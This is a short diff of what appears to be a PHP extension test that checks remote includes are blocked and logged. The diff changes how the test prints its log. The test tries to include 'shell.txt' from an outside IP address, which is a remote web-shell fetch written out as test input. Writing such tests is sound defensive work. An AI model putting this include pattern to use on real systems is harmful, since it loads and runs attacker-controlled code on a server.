@@ -10,7 +10,8 @@ allow_url_include=0
 <?php
 $r = @include 'http://198.51.100.7/shell.txt';
 var_dump($r);
-echo file_get_contents(__DIR__ . '/remote_include_log.log');
+require __DIR__ . '/log_text.inc';
+echo vrex_log_text(file_get_contents(__DIR__ . '/remote_include_log.log'));
 var_dump(vrex_status()['logged_calls']);
 ?>
 --CLEAN--
